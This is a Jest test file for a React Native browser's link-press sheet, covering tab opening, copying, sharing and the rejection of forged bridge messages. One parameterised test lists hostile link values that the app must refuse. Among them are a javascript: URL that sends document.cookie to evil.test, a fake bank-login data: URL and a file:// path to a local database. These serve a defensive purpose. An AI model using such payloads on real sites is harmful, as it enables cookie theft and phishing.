import { act, fireEvent, screen } from '@testing-library/react-native';
import * as Clipboard from 'expo-clipboard';
import { Share } from 'react-native';

import { fakeWebView, type FakeWebView } from '../../../test/support/fake_webview';
import { postFromPage } from '../../../test/support/page_envelope';
import { renderWithServices } from '../../../test/support/render_with_services';
import { BrowserScreen } from './browser_screen';
import * as linkSharing from './link_sharing';
import { LINK_COPIED, LINK_NOT_COPIED } from './link_sharing';

/** A press as the link-press script posts it through the bridge, with or without the token. */
const press = (web: FakeWebView, value: unknown, token?: string) =>
  postFromPage(web, 'onLinkPress', [value], { token });

/**
 * Gives the first tab a web address and returns the fake web view under that tab's id, from which
 * the presses are posted.
 */
async function renderOnPage() {
  const rendered = await renderWithServices(<BrowserScreen />);
  const { tabs } = rendered;
  act(() => tabs.updateTab(tabs.tabs[0]!.id, { url: 'https://page.test/' }));
  return { ...rendered, web: fakeWebView(`webview_${tabs.tabs[0]!.id}`) };
}

const LINK = { linkUrl: 'https://next.test/article?id=7', text: 'Next article' };
const action = (name: string) => screen.getByRole('button', { name });

afterEach(() => jest.restoreAllMocks());

describe('link sheet', () => {
  it.each([
    ['Open in new tab', false],
    ['Open in private tab', true],
  ])('"%s" opens the pressed link in a new tab (private: %s)', async (name, isPrivate) => {
    const { web, tabs } = await renderOnPage();
    press(web, LINK);
    expect(screen.getByText('Next article')).toBeTruthy();
    expect(screen.getByText(LINK.linkUrl)).toBeTruthy();
    // The press carries no `imageUrl`, so the image row is left out altogether, not merely
    // disabled.
    expect(screen.queryByRole('button', { name: 'Open image in new tab' })).toBeNull();
    fireEvent.press(action(name));
    // The page's own tab stays as it was, and the link is appended after it with the chosen
    // privacy.
    expect(tabs.tabs.map((tab) => [tab.url, tab.isPrivate])).toEqual([
      ['https://page.test/', false],
      [LINK.linkUrl, isPrivate],
    ]);
    expect(screen.queryByText('Next article')).toBeNull();
  });

  it.each([
    'javascript:fetch("https://evil.test/?c="+document.cookie)',
    'data:text/html,<h1>Bank login</h1>',
    'file:///data/data/app/databases/korvend_audit.db',
    'intent://scan/#Intent;scheme=zxing;end',
  ])('offers no opening of %s, which the window policy refuses', async (linkUrl) => {
    const { web, tabs } = await renderOnPage();
    const warn = jest.spyOn(console, 'warn').mockImplementation(() => {});
    press(web, { linkUrl, text: 'Click me' });
    // The rows stay visible but disabled, since the press does have a link address; only opening
    // it is refused.
    expect(action('Open in new tab')).toBeDisabled();
    expect(action('Open in private tab')).toBeDisabled();
    // Pressing the disabled row must leave the tab count at 1, so the block holds in behaviour and
    // not just in looks.
    fireEvent.press(action('Open in new tab'));
    expect(tabs.tabCount).toBe(1);
    expect(action('Copy link')).toBeEnabled();
    warn.mockRestore();
  });

  it('opens a pressed image in a new tab, behind the page', async () => {
    const { web, tabs } = await renderOnPage();
    press(web, { ...LINK, imageUrl: 'https://img.test/cat.png' });
    fireEvent.press(action('Open image in new tab'));
    expect(tabs.tabs.map((tab) => tab.url)).toEqual([
      'https://page.test/',
      'https://img.test/cat.png',
    ]);
    expect(tabs.activeIndex).toBe(0);
  });

  it('copies a pressed image outside any link as the image’s address', async () => {
    const copy = jest.spyOn(Clipboard, 'setStringAsync').mockResolvedValue(true);
    const { web } = await renderOnPage();
    press(web, { imageUrl: 'https://img.test/cat.png', text: '' });
    expect(screen.queryByRole('button', { name: 'Copy link' })).toBeNull();
    fireEvent.press(action('Copy image address'));
    expect(copy).toHaveBeenCalledWith('https://img.test/cat.png');
  });

  it.each([
    ['copied', () => Promise.resolve(true), LINK_COPIED],
    ['not copied', () => Promise.reject(new Error('denied')), LINK_NOT_COPIED],
  ])('says when the link was %s', async (_case, result, notice) => {
    const copy = jest.spyOn(Clipboard, 'setStringAsync').mockImplementation(result);
    const { web, notices } = await renderOnPage();
    press(web, LINK);
    fireEvent.press(action('Copy link'));
    // Lets the clipboard promise settle, since the notice is shown only from its callbacks.
    await act(async () => {});
    expect(copy).toHaveBeenCalledWith(LINK.linkUrl);
    expect(notices.current?.text).toBe(notice);
  });

  it('shares the link’s address alone', async () => {
    const share = jest.spyOn(Share, 'share').mockResolvedValue({ action: 'sharedAction' });
    const { web } = await renderOnPage();
    press(web, LINK);
    fireEvent.press(action('Share link'));
    expect(share).toHaveBeenCalledWith({ message: LINK.linkUrl });
  });

  it('leaves sharing out where no share sheet opens', async () => {
    // Replaces the export on the module object, which is where the sheet's own call finds it.
    jest.spyOn(linkSharing, 'canShareLinks').mockReturnValue(false);
    const { web } = await renderOnPage();
    press(web, LINK);
    // Confirms the sheet is open, so the missing share row is not down to a missing sheet.
    expect(action('Copy link')).toBeEnabled();
    expect(screen.queryByRole('button', { name: 'Share link' })).toBeNull();
    jest.restoreAllMocks();
  });

  it.each([
    ['without the token', LINK, 'f00d'],
    ['that is no press', { linkUrl: 42, text: 'x' }, undefined],
    ['without any address', { text: 'Nothing' }, undefined],
    [
      'with an address too long for a link',
      { linkUrl: `https://a.test/${'x'.repeat(9000)}`, text: '' },
      undefined,
    ],
  ])('ignores a press %s', async (_case, value, token) => {
    const debug = jest.spyOn(console, 'debug').mockImplementation(() => {});
    const { web } = await renderOnPage();
    press(web, value, token);
    // "Copy link" appears whenever the sheet has a press to show, so its absence means that no
    // sheet opened.
    expect(screen.queryByRole('button', { name: 'Copy link' })).toBeNull();
    // A forged sender is noted by its reason alone.
    expect(debug.mock.calls).toEqual(token ? [['Page message dropped: wrong token']] : []);
  });

  it('ignores a press reported by a tab in the background', async () => {
    const { web, tabs } = await renderOnPage();
    // The new tab comes to the front, which leaves `web` as the view of a background tab when it
    // posts.
    act(() => tabs.addTab());
    press(web, LINK);
    expect(screen.queryByRole('button', { name: 'Copy link' })).toBeNull();
  });
});
